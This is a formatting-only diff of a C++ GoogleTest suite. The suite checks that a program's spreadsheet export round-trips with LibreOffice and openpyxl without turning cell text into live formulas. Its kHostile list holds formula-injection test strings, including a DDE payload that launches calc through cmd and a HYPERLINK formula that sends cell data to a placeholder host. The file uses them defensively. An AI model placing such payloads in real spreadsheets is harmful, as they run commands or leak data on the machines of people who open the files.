@@ -50,14 +50,14 @@ QString missingPrograms()
     return {};
 }
 
-#define REQUIRE_SPREADSHEET_PROGRAMS()                                                         \
-    do {                                                                                       \
-        const QString why = missingPrograms();                                                 \
-        if (!why.isEmpty()) {                                                                  \
-            if (qEnvironmentVariableIsSet("ZY_REQUIRE_POSTGRES"))                              \
-                FAIL() << "required test program missing: " << why.toStdString();            \
-            GTEST_SKIP() << "SKIPPED: " << why.toStdString();                                  \
-        }                                                                                      \
+#define REQUIRE_SPREADSHEET_PROGRAMS()                                                             \
+    do {                                                                                           \
+        const QString why = missingPrograms();                                                     \
+        if (!why.isEmpty()) {                                                                      \
+            if (qEnvironmentVariableIsSet("ZY_REQUIRE_POSTGRES"))                                  \
+                FAIL() << "required test program missing: " << why.toStdString();                  \
+            GTEST_SKIP() << "SKIPPED: " << why.toStdString();                                      \
+        }                                                                                          \
     } while (false)
 
 // Every cell of the first sheet of an xlsx as openpyxl reads it: "A1|s|text" per line, the
@@ -70,8 +70,8 @@ for row in openpyxl.load_workbook(sys.argv[1]).active.iter_rows():
             print('%s|%s|%s' % (c.coordinate, c.data_type, str(c.value).replace('\n', '\\n')))
 )";
 
-const QStringList kHostile = {"=HYPERLINK(\"http://x\"&A2,\"ok\")", "+cmd|' /c calc'!A0",
-                              "@SUM(1+1)", "-2+3", "=1+1"};
+const QStringList kHostile
+    = {"=HYPERLINK(\"http://x\"&A2,\"ok\")", "+cmd|' /c calc'!A0", "@SUM(1+1)", "-2+3", "=1+1"};
 
 class SpreadsheetPrograms : public testing::Test
 {
@@ -80,10 +80,11 @@ protected:
     QString convert(const QString &file, const QString &format, const QString &ext)
     {
         const QString out = m_dir.filePath("out");
-        const Result r = run(
-            "soffice", {"--headless", "--norestore",
-                        "-env:UserInstallation=file://" + m_dir.filePath("lo-profile"),
-                        "--infilter=CSV:44,34,76,1", "--convert-to", format, "--outdir", out, file});
+        const Result r
+            = run("soffice",
+                  {"--headless", "--norestore",
+                   "-env:UserInstallation=file://" + m_dir.filePath("lo-profile"),
+                   "--infilter=CSV:44,34,76,1", "--convert-to", format, "--outdir", out, file});
         const QString converted = out + "/" + QFileInfo(file).completeBaseName() + "." + ext;
         EXPECT_TRUE(QFileInfo::exists(converted)) << r.out.toStdString() << r.err.toStdString();
         return converted;
@@ -94,10 +95,7 @@ protected:
         EXPECT_EQ(r.code, 0) << r.err.toStdString();
         return r.out.split('\n', Qt::SkipEmptyParts);
     }
-    static QStringList formulas(const QStringList &cells)
-    {
-        return cells.filter("|f|");
-    }
+    static QStringList formulas(const QStringList &cells) { return cells.filter("|f|"); }
     io::Table assignments() const
     {
         io::Table t;
@@ -171,7 +169,8 @@ TEST_F(SpreadsheetPrograms, OpenpyxlReadsOurXlsxAndWeReadItsXlsx)
     EXPECT_EQ(formulas(read), QStringList());
 
     const QString theirs = m_dir.filePath("theirs.xlsx");
-    const Result r = run(kPython, {"-c", R"(
+    const Result r = run(kPython,
+                         {"-c", R"(
 import sys, openpyxl
 wb = openpyxl.Workbook()
 ws = wb.active
@@ -180,12 +179,14 @@ ws.append(['0101', '000123', '0101', 3, '可乐'])
 ws.append(['0102', '6900000000001', '0101', None, '=SUM(1,1)'])
 ws['E3'].data_type = 's'
 wb.save(sys.argv[1])
-)", theirs});
+)",
+                          theirs});
     ASSERT_EQ(r.code, 0) << r.err.toStdString();
     const io::Table t = io::ReadTableFile(theirs);
     EXPECT_EQ(t.header, QStringList({"货位编码", "商品编码", "部门编码", "序号", "商品名称"}));
-    EXPECT_EQ(t.rows, QList<QStringList>({{"0101", "000123", "0101", "3", "可乐"},
-                                          {"0102", "6900000000001", "0101", "", "=SUM(1,1)"}}));
+    EXPECT_EQ(t.rows,
+              QList<QStringList>({{"0101", "000123", "0101", "3", "可乐"},
+                                  {"0102", "6900000000001", "0101", "", "=SUM(1,1)"}}));
 }
 
 } // namespace
